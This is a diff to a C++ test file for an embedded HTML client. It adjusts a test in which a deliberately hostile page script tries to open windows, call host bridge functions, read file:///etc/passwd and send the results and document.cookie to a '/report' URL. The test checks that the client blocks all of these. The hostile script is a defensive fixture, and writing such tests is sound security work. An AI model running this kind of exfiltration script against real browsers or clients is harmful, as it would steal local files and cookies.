@@ -388,14 +388,14 @@ TEST_CASE_FIXTURE(ScriptedPage, "a page shows what its server says with a refusa
 TEST_CASE_FIXTURE(ScriptedPage, "a hostile page gets no key, no call and no file, and cannot hold the client up")
 {
     const CString hostile = R"(<a id=a href='http://127.0.0.1:1/'></a><script>
-        window.open('http://127.0.0.1:1/');
-        const answer = prompt('GetValue', '["x"]'); prompt('OnWriteLog', '["called"]');
+        const answer = window.open('http://127.0.0.1:1/') + ',' + prompt('GetValue', '["x"]');
+        prompt('OnWriteLog', '["called"]');
         fetch('file:///etc/passwd').then(() => 'read', () => 'refused')
             .then(file => fetch('/report?' + answer + ',' + document.cookie + ',' + file)).then(() => a.click());</script>)";
     stranger.html.Exchange(hostile);
     html.Load({home.url + "/to?url=" + stranger.url, "Header-Key: secret"});
     REQUIRE(PumpUntil([&] { return stranger.Heard("/report"); }));
-    CHECK(stranger.Heard("/report?null,,refused"));
+    CHECK(stranger.Heard("/report?null,null,,refused"));
     CHECK_FALSE(html.FireEvent("OnQuote"));
 
     Show(home, "<iframe src='" + stranger.url + "'></iframe><img src='" + stranger.url + "/picture'>");
